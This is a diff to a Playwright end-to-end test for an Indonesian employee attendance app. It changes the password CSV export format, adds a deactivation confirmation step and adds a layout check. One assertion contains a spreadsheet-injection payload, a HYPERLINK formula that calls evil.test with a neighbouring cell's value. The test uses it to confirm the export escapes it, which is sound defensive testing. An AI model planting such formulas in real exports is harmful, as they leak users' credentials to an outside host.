@@ -1,6 +1,7 @@
 import { readFileSync } from 'node:fs';
 import { test as base, expect, type Browser, type Page } from '@playwright/test';
 
+import { nipText } from '../server/lib/csv';
 import { expectAccessible, expectTabReachesEveryControl } from './a11y';
 import { DEMO, signIn } from './fixtures';
 import { startServer, TODAY, type RunningServer } from './harness';
@@ -134,9 +135,13 @@ test('the admin enrols the agency and an imported employee takes attendance at t
     admin.getByRole('button', { name: 'Unduh kata sandi awal' }).click(),
   ]);
   const passwords = readFileSync(await download.path(), 'utf8');
-  expect(passwords.startsWith('\uFEFFnip,nama_lengkap,email,kata_sandi\r\n')).toBe(true);
+  // By default separated by ";" (Excel with Indonesian settings), each NIP in the groups
+  // that keep it text.
+  expect(passwords.startsWith('\uFEFFnip;nama_lengkap;email;kata_sandi\r\n')).toBe(true);
   expect(passwords.split('\r\n').filter((l) => l !== '')).toHaveLength(200);
-  expect(passwords).toContain(`${nipOf(200)},"'=HYPERLINK(""http://evil.test/?""&D2,""klik"")",`);
+  expect(passwords).toContain(
+    `${nipText(nipOf(200))};"'=HYPERLINK(""http://evil.test/?""&D2,""klik"")";`,
+  );
 
   // The employee, in the app: activation, sign-in, attendance at the unit's point.
   await context.setGeolocation(NEAR_UNIT_POINT);
@@ -167,6 +172,10 @@ test('the admin enrols the agency and an imported employee takes attendance at t
   await admin.getByLabel('Cari NIP, nama atau email').fill(nipOf(1));
   await admin.getByRole('button', { name: 'Ubah Pegawai Dinas 1' }).click();
   await admin.getByRole('dialog').getByRole('button', { name: 'Nonaktifkan' }).click();
+  await admin
+    .getByRole('alertdialog', { name: 'Nonaktifkan pegawai?' })
+    .getByRole('button', { name: 'Nonaktifkan' })
+    .click();
   await expect(admin.getByText('Pegawai Dinas 1 dinonaktifkan.')).toBeVisible();
   await page.reload();
   await expect(page.getByRole('button', { name: 'MASUK' })).toBeVisible();
@@ -193,7 +202,16 @@ for (const [width, height] of [
       'Log Audit',
     ]) {
       await admin.getByRole('link', { name: screen, exact: true }).click();
-      await expect(admin.getByRole('heading', { level: 1, name: screen })).toBeVisible();
+      const heading = admin.getByRole('heading', { level: 1, name: screen });
+      await expect(heading).toBeVisible();
+      // The page starts right under the menu's links (or beside them), with no blank space
+      // between.
+      const linksBottom = await admin
+        .getByRole('navigation', { name: 'Menu konsol' })
+        .getByRole('list')
+        .evaluate((list) => list.getBoundingClientRect().bottom);
+      const headingTop = await heading.evaluate((h) => h.getBoundingClientRect().top);
+      expect(headingTop - linksBottom, `${screen} at ${width}×${height}`).toBeLessThan(120);
       await expectAccessible(admin, `the console's ${screen} at ${width}×${height}`);
       await expectTabReachesEveryControl(admin, `the console's ${screen}`);
     }
